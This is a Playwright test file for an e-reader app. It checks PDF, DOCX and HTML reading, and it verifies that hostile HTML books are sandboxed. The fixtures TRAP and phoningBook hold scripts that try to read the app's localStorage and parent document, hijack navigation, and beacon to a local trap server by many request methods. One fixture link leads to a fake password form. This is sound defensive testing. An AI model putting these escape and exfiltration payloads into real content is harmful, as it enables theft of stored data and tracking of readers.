import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test, type Page } from '@playwright/test';
import { buildDocx } from '../test/fixtures/docx_builder';
import { buildPdf } from '../test/fixtures/pdf_builder';
import { decodePng, pixelAt } from '../test/fixtures/png';

const HARNESS = '/e2e/readers/readers.html';
const SHOTS = 'test-results/readers';

/** Opens the harness and collects the page's errors. */
async function openHarness(page: Page): Promise<string[]> {
  const errors: string[] = [];
  // Both listeners go on before the navigation, so errors raised while the page loads are
  // collected too.
  page.on('pageerror', (e) => errors.push(e.message));
  page.on('console', (m) => {
    if (m.type() === 'error') errors.push(m.text());
  });
  await page.goto(HARNESS);
  // The marker is an empty span, hence attached rather than visible. The launcher renders it once
  // the book list has been read, even when that list is empty.
  await expect(page.locator('[data-launcher-ready]')).toBeAttached({ timeout: 20_000 });
  return errors;
}

/** Stores a file and its library row in the app's own storage and database, then lists it. */
async function shelve(page: Page, book: { id: string; title: string; format: string; name: string; bytes: Uint8Array; currentPage?: number }): Promise<void> {
  await page.evaluate(
    async ({ id, title, format, name, bytes, currentPage }) => {
      // The modules are imported by URL inside the page, so they work on the storage of the page
      // under test. The cast gives back the types that an import from a variable loses.
      const [{ platform }, { appDb }, { Book }] = (await Promise.all(
        ['/src/platform/index.ts', '/src/data/database.ts', '/src/domain/entities/book.ts'].map((p) => import(/* @vite-ignore */ p)),
      )) as [typeof import('../src/platform'), typeof import('../src/data/database'), typeof import('../src/domain/entities/book')];
      const filePath = `/documents/books/books/${name}`;
      // The bytes cross into the page as a plain number array and become a typed array again here.
      await platform.files.writeBytes(filePath, new Uint8Array(bytes));
      await appDb().insert('books', Book.create({ id, title, format, filePath, dateAdded: 1, currentPage }).toMap());
    },
    { ...book, bytes: Array.from(book.bytes), currentPage: book.currentPage ?? 0 },
  );
  // The launcher reads the books when it becomes visible, so a row inserted while it is already on
  // screen shows up only after a reload.
  await page.reload();
  await expect(page.locator('[data-launcher-ready]')).toBeAttached({ timeout: 20_000 });
}

/**
 * A name given as a string matches any button that contains it, ignoring case. Titles shelved in
 * one test must therefore not contain each other, or the click finds two buttons and fails.
 */
const openBook = (page: Page, title: string) => page.getByRole('button', { name: `Ouvrir ${title}` }).click();

/** One pixel of what is on screen, in CSS pixels of the viewport. */
async function screenPixel(page: Page, x: number, y: number): Promise<number[]> {
  // The clip is one CSS pixel; on a dense screen the image holds several device pixels, and the
  // top left one is read.
  const png = decodePng(await page.screenshot({ clip: { x, y, width: 1, height: 1 } }));
  return pixelAt(png, 0, 0).slice(0, 3);
}

test('a 3-page PDF shows "Page 1 / 3", advances by itself, stops on page 3, reopens there; night inverts the white page', async ({ page }) => {
  const errors = await openHarness(page);
  await shelve(page, { id: 'p3', title: 'Trois pages', format: 'pdf', name: 'trois.pdf', bytes: await buildPdf(3) });
  await openBook(page, 'Trois pages');
  const counter = page.locator('[data-page-counter]');
  await expect(counter).toHaveText('Page 1 / 3', { timeout: 20_000 });
  const first = page.locator('canvas[data-pdf-page="1"][data-rendered="true"]');
  await expect(first).toHaveCount(1, { timeout: 20_000 });
  await page.screenshot({ path: `${SHOTS}/pdf-day.png` });

  // White paper, day and night, away from the text.
  const box = (await first.boundingBox())!;
  // The point lies 30 px in from the right edge, at half height: a box at x 0, y 60, 360 wide and
  // 500 high gives (330, 310). The night check and both taps use it again, so the page must not
  // move in between.
  const [px, py] = [box.x + box.width - 30, box.y + box.height / 2];
  // The darkest of the three channels must exceed 215, so the point is near white and not merely
  // bright in one colour.
  expect(Math.min(...(await screenPixel(page, px, py)))).toBeGreaterThan(215);
  await page.getByRole('button', { name: 'Mode nuit' }).click();
  await expect(page.locator('[data-screen="pdf-reader"]')).toHaveAttribute('data-night', 'true');
  // Here the brightest channel must fall below 40. It is polled because the attribute can change
  // before the new colours are painted.
  await expect.poll(async () => Math.max(...(await screenPixel(page, px, py)))).toBeLessThan(40);
  // Takes the pointer off the button just clicked, so that its hover look stays out of the
  // picture.
  await page.mouse.move(0, 300);
  await page.screenshot({ path: `${SHOTS}/pdf-night.png` });
  await page.getByRole('button', { name: 'Mode jour' }).click();

  // A tap on the pages hides both bars, another brings them back.
  await page.mouse.click(px, py);
  // The bars have to leave the DOM; one that is merely invisible would still be counted.
  await expect(page.locator('[data-bar="top"]')).toHaveCount(0);
  await expect(page.locator('[data-bar="bottom"]')).toHaveCount(0);
  await page.mouse.click(px, py);
  await expect(page.locator('[data-bar="bottom"]')).toBeVisible();

  await page.getByRole('button', { name: 'Defilement auto' }).click();
  await expect(page.getByRole('button', { name: 'Arreter defil.' })).toBeVisible();
  // The button's name tells the state: it changes when scrolling starts and must change back
  // without a click after page 3. The time limits also hold the pace, page 2 within 1.5 s and page
  // 3 within 4 s more.
  await expect(counter).toHaveText('Page 2 / 3', { timeout: 1_500 });
  await expect(counter).toHaveText('Page 3 / 3', { timeout: 4_000 });
  await expect(page.getByRole('button', { name: 'Defilement auto' })).toBeVisible({ timeout: 4_000 });
  await expect(page.locator('canvas[data-pdf-page="3"][data-rendered="true"]')).toHaveCount(1);

  await page.goBack();
  // The launcher drops its list while hidden and reads it again when shown. Waiting for the marker
  // means the book is reopened with the page number stored by then.
  await expect(page.locator('[data-launcher-ready]')).toBeAttached();
  await openBook(page, 'Trois pages');
  await expect(counter).toHaveText('Page 3 / 3', { timeout: 20_000 });
  expect(errors).toEqual([]);
});

test('the PDF viewer zooms in up to four times the fitted width', async ({ page }) => {
  const errors = await openHarness(page);
  await shelve(page, { id: 'z1', title: 'Zoom', format: 'pdf', name: 'zoom.pdf', bytes: await buildPdf(2) });
  await openBook(page, 'Zoom');
  const canvas = page.locator('canvas[data-pdf-page="1"][data-rendered="true"]');
  await expect(canvas).toHaveCount(1, { timeout: 20_000 });
  // Measured before any zoom, as the base of the ratio below.
  const fitted = (await canvas.boundingBox())!.width;
  await page.mouse.move(180, 300);
  await page.keyboard.down('Control');
  // Thirty steps are meant to run into the limit, so the result shows the maximum and not the
  // effect of one step.
  for (let i = 0; i < 30; i++) await page.mouse.wheel(0, -100);
  await page.keyboard.up('Control');
  // Rounding accepts ratios from 3.5 up to just under 4.5; a page fitted at 360 px and now 1440 px
  // wide gives 4. The locator leaves out the rendered mark, so the width can be read while the
  // page is being redrawn.
  await expect.poll(async () => Math.round((await page.locator('canvas[data-pdf-page="1"]').boundingBox())!.width / fitted)).toBe(4);
  await expect(page.locator('[data-page-counter]')).toHaveText('Page 1 / 2');
  expect(errors).toEqual([]);
});

test('a missing PDF file and a broken one say so and leave the stored page alone', async ({ page }) => {
  const errors = await openHarness(page);
  // The bytes start like a PDF but hold no document, so the file is found and opening it fails.
  await shelve(page, { id: 'bad', title: 'Abîmé', format: 'pdf', name: 'abime.pdf', bytes: new TextEncoder().encode('%PDF-1.7 et rien d’autre'), currentPage: 4 });
  // This file is valid when stored and is deleted below, which leaves a row that points to
  // nothing.
  await shelve(page, { id: 'gone', title: 'Disparu', format: 'pdf', name: 'disparu.pdf', bytes: await buildPdf(1), currentPage: 7 });
  await page.evaluate(async () => {
    const path = '/src/platform/index.ts';
    const { platform } = (await import(/* @vite-ignore */ path)) as typeof import('../src/platform');
    await platform.files.delete('/documents/books/books/disparu.pdf');
  });
  await openBook(page, 'Abîmé');
  await expect(page.locator('[data-pdf-state="error"]')).toContainText('Erreur PDF', { timeout: 20_000 });
  await expect(page.locator('[data-pdf-state="error"]')).toContainText('Cannot open PDF');
  await page.screenshot({ path: `${SHOTS}/pdf-broken.png` });
  await page.goBack();
  await expect(page.locator('[data-launcher-ready]')).toBeAttached();
  await openBook(page, 'Disparu');
  await expect(page.getByText('Fichier non trouvé: /documents/books/books/disparu.pdf')).toBeVisible({ timeout: 20_000 });
  await page.goBack();
  await expect(page.locator('[data-launcher-ready]')).toBeAttached();
  const stored = await page.evaluate(async () => {
    const path = '/src/data/repositories/book_repository.ts';
    const { BookRepository } = (await import(/* @vite-ignore */ path)) as typeof import('../src/data/repositories/book_repository');
    const repository = new BookRepository();
    // The results keep the order of the ids, so the missing book comes first in the comparison.
    return Promise.all(['gone', 'bad'].map(async (id) => {
      const book = await repository.getBook(id);
      return [book?.currentPage, book?.totalPages];
    }));
  });
  // Pages 7 and 4 are the values shelved above. No page count was given when shelving, and a
  // failed opening must leave it at 0.
  expect(stored).toEqual([[7, 0], [4, 0]]);
  expect(errors).toEqual([]);
});

test('a DOCX shows its paragraphs apart, with its accents, day and night', async ({ page }) => {
  const errors = await openHarness(page);
  const paragraphs = ['Premier paragraphe : un été à la mer.', 'Second paragraphe, où tout finit.'];
  // The name ends in upper case while the format is lower case; the launcher picks the route by
  // the format.
  await shelve(page, { id: 'd1', title: 'Rapport', format: 'docx', name: 'Rapport.DOCX', bytes: buildDocx({ paragraphs }) });
  await openBook(page, 'Rapport');
  const text = page.locator('[data-doc-text]');
  await expect(text).toBeVisible({ timeout: 20_000 });
  expect(await text.evaluate((el) => el.textContent)).toBe(paragraphs.join('\n\n'));
  // Two paragraphs are two blocks of lines, not one run.
  const lines = await text.evaluate((el) => Math.round(el.getBoundingClientRect().height / parseFloat(getComputedStyle(el).lineHeight)));
  // Height divided by line height gives the number of lines: two paragraphs and the blank line
  // between them make 3, and wrapping on a narrow screen adds more.
  expect(lines).toBeGreaterThanOrEqual(3);
  await page.screenshot({ path: `${SHOTS}/doc-day.png` });
  await page.getByRole('button', { name: 'Mode nuit' }).click();
  await expect(page.locator('[data-screen="doc-reader"]')).toHaveAttribute('data-night', 'true');
  await page.screenshot({ path: `${SHOTS}/doc-night.png` });
  expect(errors).toEqual([]);
});

/**
 * The script tries several ways out of its frame and notes each outcome, such as "ls:" with the
 * value read, or "ls-blocked" when the access throws. Each try has its own catch, so one refusal
 * does not stop the next. The ScrollChannel calls have none: without that object the script would
 * end before writing its report.
 */
const TRAP = `<!doctype html><html><head><title>Piège</title></head><body><h1>Conte</h1><p id="out">…</p><script>
var r = [];
try { r.push('ls:' + localStorage.getItem('qm-canary')); } catch (e) { r.push('ls-blocked'); }
try { r.push('parent:' + parent.localStorage.getItem('qm-canary')); } catch (e) { r.push('parent-blocked'); }
try { r.push('doc:' + parent.document.title); } catch (e) { r.push('doc-blocked'); }
try { r.push('idb:' + typeof indexedDB.open('quillmere')); } catch (e) { r.push('idb-blocked'); }
try { top.location.href = '/?hijacked=1'; r.push('nav-tried'); } catch (e) { r.push('nav-blocked'); }
try { var w = window.open('/?popup=1'); r.push('popup:' + (w ? 'open' : 'none')); } catch (e) { r.push('popup-blocked'); }
r.push('channel:' + typeof ScrollChannel.postMessage);
ScrollChannel.postMessage('12.5');
document.getElementById('out').textContent = r.join(' ');
</script></body></html>`;

/** The book's own page: a frame inside the web view's holder page. */
const bookFrame = (page: Page) => page.frameLocator('iframe[data-web-view]').frameLocator('iframe');

test("an HTML book's script cannot read the app's storage nor navigate it; night restyles the page", async ({ page, context }) => {
  const errors = await openHarness(page);
  const popups: string[] = [];
  context.on('page', (p) => popups.push(p.url()));
  await page.evaluate(() => localStorage.setItem('qm-canary', 'canary-7731'));
  await shelve(page, { id: 'h1', title: 'Conte piégé', format: 'html', name: 'conte.html', bytes: new TextEncoder().encode(TRAP) });
  const url = page.url();
  await openBook(page, 'Conte piégé');
  const frame = bookFrame(page);
  const out = frame.locator('#out');
  await expect(out).toContainText('popup', { timeout: 20_000 });
  const report = (await out.textContent()) ?? '';
  expect(report).not.toContain('canary-7731');
  expect(report).toContain('ls-blocked');
  expect(report).toContain('parent-blocked');
  expect(report).toContain('doc-blocked');
  expect(report).toContain('idb-blocked');
  expect(report).toContain('channel:function');
  await page.waitForTimeout(500);
  expect(page.url()).toBe(url);
  expect(popups).toEqual([]);
  await expect(page.locator('[data-screen="html-reader"]')).toBeVisible();
  expect(await page.locator('iframe[data-web-view]').getAttribute('sandbox')).toBe('allow-scripts');
  await page.screenshot({ path: `${SHOTS}/html-day.png` });

  // A tap message from any other window than the page's own is ignored; a tap in the page hides the bar.
  await page.evaluate(() => window.postMessage({ kind: 'quillmere-web-view', tap: true }, '*'));
  await page.waitForTimeout(200);
  await expect(page.locator('[data-screen="html-reader"] header')).toHaveCount(1);
  await frame.locator('h1').click();
  await expect(page.locator('[data-screen="html-reader"] header')).toHaveCount(0);
  await frame.locator('h1').click();
  await page.getByRole('button', { name: 'Mode nuit' }).click();
  await expect(frame.locator('body')).toHaveCSS('background-color', 'rgb(26, 26, 46)');
  await page.screenshot({ path: `${SHOTS}/html-night.png` });
  // The page's own blocked navigation may log; nothing of the app's own.
  expect(errors.filter((e) => !/sandbox|navigat|popup|Blocked/i.test(e))).toEqual([]);
});

/** A book that tries every way to reach a server, then to leave for a page of its own. */
function phoningBook(trap: string): string {
  return `<!doctype html><html><head><title>Fuite</title>
<style>@import url(${trap}/import.css); body { background: url(${trap}/bg.png); } @font-face { font-family: x; src: url(${trap}/font.woff); } h1 { font-family: x; }</style>
<link rel="stylesheet" href="${trap}/link.css"><link rel="prefetch" href="${trap}/prefetch"><link rel="icon" href="${trap}/icon.png">
<meta http-equiv="refresh" content="1;url=${trap}/refresh"></head>
<body><h1 id="title">Le livre reste</h1>
<img src="${trap}/img.png"><iframe src="${trap}/iframe"></iframe><object data="${trap}/object"></object><embed src="${trap}/embed">
<video src="${trap}/video.mp4"></video><audio src="${trap}/audio.mp3"></audio>
<svg width="10" height="10"><image href="${trap}/svg-image.png" width="10" height="10"/><script href="${trap}/svg.js"></script></svg>
<form id="f" action="${trap}/form" method="post"><input name="a" value="1"><button id="send">Envoyer</button></form>
<a id="away" href="${trap}/link-page">mot de passe</a><a id="up" href="${trap}/parent-page" target="_parent">parent</a>
<script>
fetch('${trap}/fetch', { mode: 'no-cors' }).catch(function () {});
try { navigator.sendBeacon('${trap}/beacon', 'x'); } catch (e) {}
try { new WebSocket('${trap.replace('http', 'ws')}/socket'); } catch (e) {}
try { var x = new XMLHttpRequest(); x.open('GET', '${trap}/xhr'); x.send(); } catch (e) {}
try { new EventSource('${trap}/events'); } catch (e) {}
try { document.getElementById('f').submit(); } catch (e) {}
document.getElementById('send').click();
document.getElementById('away').click();
document.getElementById('up').click();
try { parent.location = '${trap}/parent-location'; } catch (e) {}
setTimeout(function () { location = '${trap}/location'; }, 400);
</script></body></html>`;
}

test('a hostile HTML book reaches no server and the reader keeps showing it', async ({ page }) => {
  const hits: string[] = [];
  const trap = createServer((req, res) => {
    hits.push(`${req.method} ${req.url}`);
    res.writeHead(200, { 'Content-Type': 'text/html' }).end('<h1>mot de passe</h1><form><input type="password"></form>');
  });
  trap.on('upgrade', (req, socket) => {
    hits.push(`UPGRADE ${req.url}`);
    socket.destroy();
  });
  await new Promise<void>((resolve) => trap.listen(0, '127.0.0.1', resolve));
  const trapUrl = `http://127.0.0.1:${(trap.address() as AddressInfo).port}`;
  try {
    await openHarness(page);
    await shelve(page, { id: 'h2', title: 'Livre qui fuit', format: 'html', name: 'fuite.html', bytes: new TextEncoder().encode(phoningBook(trapUrl)) });
    const url = page.url();
    await openBook(page, 'Livre qui fuit');
    const frame = bookFrame(page);
    await expect(frame.locator('#title')).toHaveText('Le livre reste', { timeout: 20_000 });
    // Long enough for the refresh and the late `location =` (and the reloads they cause) to have run.
    await page.waitForTimeout(2_500);
    await expect(frame.locator('#title')).toHaveText('Le livre reste');
    expect(page.url()).toBe(url);
    await expect(page.locator('[data-screen="html-reader"]')).toBeVisible();
    expect(hits).toEqual([]);
  } finally {
    await new Promise<void>((resolve) => {
      trap.closeAllConnections();
      trap.close(() => resolve());
    });
  }
});
